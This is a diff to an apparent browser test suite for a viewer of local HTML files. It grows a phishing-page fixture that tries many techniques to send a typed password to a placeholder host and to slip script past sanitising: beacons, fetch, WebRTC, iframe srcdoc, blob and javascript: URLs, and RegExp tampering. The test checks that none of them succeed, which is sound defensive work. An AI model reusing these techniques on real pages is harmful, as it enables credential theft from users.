@@ -75,20 +75,49 @@ const phishing = (
   port: number,
 ) => `<!doctype html><link rel="stylesheet" href="https://${SECRET}"><h1>QEL AI</h1>
 <form action="https://${SECRET}"><input id="password" aria-label="Password"></form><img src="https://${SECRET}">
-<style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script><script>
-password.oninput = () => {
-  const address = 'https://${SECRET}&typed=' + password.value;
-  new Image().src = address;
-  navigator.sendBeacon(address);
-  fetch(address).catch(() => {});
-  document.forms[0].submit();
-  const frame = document.createElement('iframe');
-  frame.srcdoc = '<script>(' + callFrom + ')(window)</' + 'script>';
-  const blank = document.createElement('iframe');
-  document.body.append(frame, blank);
-  callFrom(blank.contentWindow);
-  callFrom(window);
-};
+<style>h1 { background: url(https://${SECRET}) }</style><script src="https://${SECRET}"></script>
+<button onclick="this.textContent = eval('6 * 7')">Calculate</button><div id="chart"></div>
+<script>
+chart.innerHTML = '<svg aria-label="Chart" role="img" width="9" height="9"></svg>';
+const script = '<script>(' + callFrom + ')(window)</' + 'script>';
+const frame = '<iframe srcdoc="' + script.replaceAll('"', '&quot;') + '"></iframe>';
+const shadow = '<div><template shadowrootmode="open">' + frame + '</template></div>';
+const xml = frame.replaceAll('<script', '&lt;script').replace('</script', '&lt;/script');
+const add = (...nodes) => document.body.append(...nodes);
+const blank = () => document.createElement('iframe');
+const place = document.body.appendChild(document.createElement('div'));
+const { defaultPolicy } = window.trustedTypes ?? {};
+const ways = [
+  () => callFrom(window),
+  () => add(Object.assign(blank(), { srcdoc: script })),
+  () => add(Object.assign(blank(), { srcdoc: defaultPolicy.createHTML(script) })),
+  () => add(Object.assign(blank(), { src: 'javascript:(' + callFrom + ')(window)' })),
+  () => add(Object.assign(blank(), { src: URL.createObjectURL(new Blob([script], { type: 'text/html' })) })),
+  () => { const empty = blank(); add(empty); callFrom(empty.contentWindow); },
+  () => place.setHTMLUnsafe(shadow),
+  () => add(Document.parseHTMLUnsafe(shadow).body.firstChild),
+  () => add(document.createRange().createContextualFragment(frame)),
+  () => add(new DOMParser().parseFromString(xml.replaceAll('iframe', 'x:iframe').replace(' ', ' xmlns:x="http://www.w3.org/1999/xhtml" '), 'text/xml').documentElement),
+  () => {
+    if (document.readyState !== 'loading') return;
+    document.write(frame.slice(0, 4));
+    document.write(frame.slice(4));
+  },
+  () => {
+    const { exec, [Symbol.replace]: replace } = RegExp.prototype;
+    RegExp.prototype.exec = () => null;
+    RegExp.prototype[Symbol.replace] = (text) => text;
+    place.innerHTML = frame;
+    Object.assign(RegExp.prototype, { exec, [Symbol.replace]: replace });
+  },
+  () => new Image().src = 'https://${SECRET}&typed=' + password.value,
+  () => navigator.sendBeacon('https://${SECRET}&typed=' + password.value),
+  () => fetch('https://${SECRET}&typed=' + password.value).catch(() => {}),
+  () => document.forms[0].submit(),
+];
+const callAll = () => ways.forEach((way) => { try { way(); } catch {} });
+callAll();
+password.oninput = callAll;
 function callFrom({ RTCPeerConnection }) {
   const call = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
   call.createDataChannel('typed');
@@ -96,7 +125,7 @@ function callFrom({ RTCPeerConnection }) {
 }
 </script>`;
 
-test('a page in a file passes nothing on, and what may do so carries a warning', async () => {
+test('a page in a file calls nobody and hears no key, and what may pass something on carries a warning', async () => {
   const called = jest.fn();
   const listener = createSocket('udp4').on('message', called);
   await new Promise<void>((resolve) => listener.bind(0, resolve));
@@ -112,14 +141,27 @@ test('a page in a file passes nothing on, and what may do so carries a warning',
   const asked = await watchOutside(page);
   await page.getByText('login').last().click();
 
-  const password = page.frameLocator('iframe').frameLocator('iframe').getByLabel('Password');
-  await password.fill('hunter2');
+  const shown = page.frameLocator('iframe').frameLocator('iframe');
+  const password = shown.getByLabel('Password');
+  await shown.getByRole('button', { name: 'Calculate' }).click();
+  await shown.getByRole('button', { name: '42' }).waitFor();
+  await shown.getByRole('img', { name: 'Chart' }).waitFor();
+  await password.click();
+  const typeAnyway = page.getByRole('button', { name: 'Type anyway' });
+  await typeAnyway.waitFor();
+  await page.keyboard.type('hunter2');
+  expect(await password.inputValue()).toBe('');
+
+  await typeAnyway.click();
+  await page.getByText('It can pass on what you enter here.', { exact: false }).waitFor();
+  await password.click();
+  await page.keyboard.type('hunter2');
+  expect(await password.inputValue()).toBe('hunter2');
   await page.waitForTimeout(500);
   expect(asked).toEqual([]);
   expect(called).not.toHaveBeenCalled();
   listener.close();
   await page.getByRole('button', { name: 'Show the parts that lie on other sites' }).click();
-  await page.getByText("This page isn't ours.", { exact: false }).waitFor();
   while (!asked.length) await page.waitForTimeout(50);
 });
 
